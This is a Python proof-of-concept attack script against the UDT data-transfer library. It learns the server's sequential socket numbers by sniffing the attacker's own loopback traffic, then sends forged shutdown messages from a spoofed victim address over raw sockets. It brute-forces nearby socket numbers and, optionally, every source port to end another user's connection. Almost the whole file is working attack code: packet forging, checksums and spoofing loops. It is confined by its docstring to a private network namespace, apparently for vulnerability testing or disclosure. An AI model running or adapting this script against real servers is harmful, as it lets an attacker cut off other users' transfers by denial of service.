#!/usr/bin/env python3
"""Ends another user's UDT data connection with a forged shutdown message (run as root in a network
namespace of the caller's own; no other network).

The attacker holds an account and runs a UDT transfer of its own from ATTACKER_ADDRESS. `learn` reads
one of its own packets to the server on the namespace's loopback (as any client can read what it
sends) and prints the server's socket number it carries: the library numbers its sockets one after
another, each below the last, so the victim's connection made soon after has a number right below.
`shutdown` sends, for each number within COUNT of NUMBER, the library's shutdown message from
VICTIM_ADDRESS:VICTIM_PORT (a raw socket writes the forged source), which the library takes from the
peer it knows for that socket, whether or not the attacker's address is still heard.

    udt_forged_shutdown.py learn SERVER_PORT ATTACKER_ADDRESS
    udt_forged_shutdown.py shutdown SERVER_PORT VICTIM_ADDRESS VICTIM_PORT NUMBER COUNT

VICTIM_PORT may be "all" (every port from 1,024 up): a forger who cannot see the victim's port
sends to each."""

import socket
import struct
import sys


def learn_socket_number(server_port, source):
    capture = socket.socket(socket.AF_PACKET, socket.SOCK_RAW, socket.htons(0x0003))
    capture.bind(("lo", 0))
    capture.settimeout(5)
    while True:
        frame = capture.recv(2048)
        packet = frame[14:]
        if len(packet) < 44 or packet[9] != socket.IPPROTO_UDP or packet[12:16] != socket.inet_aton(source):
            continue
        udp = packet[(packet[0] & 0x0F) * 4:]
        if struct.unpack("!H", udp[2:4])[0] != server_port:
            continue
        number = struct.unpack("!i", udp[8 + 12:8 + 16])[0]
        if number != 0:
            return number


def checksum(data):
    if len(data) % 2:
        data += b"\0"
    total = sum(struct.unpack("!%dH" % (len(data) // 2), data))
    total = (total >> 16) + (total & 0xFFFF)
    total += total >> 16
    return ~total & 0xFFFF


def forged(source, source_port, server_port, socket_number):
    payload = struct.pack("!4I", 0x80050000, 0, 0, socket_number & 0xFFFFFFFF)
    udp = struct.pack("!4H", source_port, server_port, 8 + len(payload), 0) + payload
    header = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, socket.IPPROTO_UDP, 0,
                         socket.inet_aton(source), socket.inet_aton("127.0.0.1"))
    return header[:10] + struct.pack("!H", checksum(header)) + header[12:] + udp


def main():
    if sys.argv[1] == "learn":
        print(learn_socket_number(int(sys.argv[2]), sys.argv[3]))
        return
    server_port, victim, victim_port = int(sys.argv[2]), sys.argv[3], sys.argv[4]
    number, count = int(sys.argv[5]), int(sys.argv[6])
    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    ports = range(1024, 65536) if victim_port == "all" else [int(victim_port)]
    sent = 0
    for port in ports:
        for target in range(number - count, number + count + 1):
            raw.sendto(forged(victim, port, server_port, target), ("127.0.0.1", 0))
            sent += 1
    print("sent %d forged shutdown messages to the socket numbers %d to %d" % (sent, number - count, number + count))

if __name__ == "__main__":
    main()
